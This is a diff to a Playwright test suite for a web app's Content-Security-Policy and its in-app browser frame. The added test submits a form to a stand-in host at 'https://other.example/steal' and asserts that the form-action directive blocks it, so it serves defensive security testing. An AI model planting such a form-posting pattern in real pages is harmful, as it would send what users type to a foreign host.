@@ -51,9 +51,21 @@ test.describe('the Content-Security-Policy', () => {
         () => 'sent',
         () => 'refused',
       );
-      return { inline: 'injectedRan' in window, fetched };
+      // A form that would carry what the member typed to another host.
+      const formRefused = new Promise<string>((done) =>
+        document.addEventListener('securitypolicyviolation', (e) => {
+          if (e.effectiveDirective === 'form-action') done(e.blockedURI);
+        }),
+      );
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://other.example/steal';
+      document.body.append(form);
+      form.submit();
+      return { inline: 'injectedRan' in window, fetched, form: await formRefused };
     });
-    expect(outcome).toEqual({ inline: false, fetched: 'refused' });
+    expect(outcome).toEqual({ inline: false, fetched: 'refused', form: 'https://other.example/steal' });
+    expect(p.url()).toBe(`${web}/`);
   });
 });
 
@@ -70,8 +82,11 @@ test.describe('the in-app browser frame', () => {
     );
     await p.goto(`${web}/test/harness/web_view.html?url=${encodeURIComponent(`${OTHER_HOST}/away.html`)}&title=t`);
     await p.frameLocator('[data-testid="web-view-frame"]').locator('#away').click();
-    // Give the page's own navigation time to happen.
-    await p.waitForTimeout(1500);
+    // The navigation is refused (the app's policy frames no page of its origin, its server sends no answer
+    // that may be framed): the frame ends on the browser's error page, not on the app's document, which the
+    // web view would unload.
+    const frame = p.frames().find((f) => f.parentFrame() === p.mainFrame())!;
+    await expect.poll(() => frame.url()).toMatch(/^chrome-error:/);
     const reaches = await Promise.all(
       p.frames()
         .filter((f) => f !== p.mainFrame())
